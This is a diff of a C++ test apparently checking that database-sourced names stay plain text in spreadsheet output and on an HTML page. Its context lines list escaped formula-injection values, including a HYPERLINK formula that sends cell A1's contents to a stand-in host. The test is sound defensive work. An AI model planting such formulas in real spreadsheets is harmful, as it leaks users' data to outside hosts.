@@ -105,6 +105,10 @@ TEST(RootSafety, NamesFromTheDatabaseStayText) {
              for (const char* cell : {"'=HYPERLINK(\"http://x.invalid/?\"&A1;\"ver\")", "'-2+3",
                                       "'@SUM(1+1)", "'\t+1", "Tuerca"})
                  EXPECT_EQ(texts.count(cell), 1u) << cell;
+             // The page shows the tab of a name, rather than passing it on.
+             const std::string page = ReadFile(s.Root() + "/acme.html");
+             EXPECT_EQ(page.find("\\u0009"), std::string::npos);
+             EXPECT_NE(page.find("\"?+1\""), std::string::npos);
          }},
     });
 }
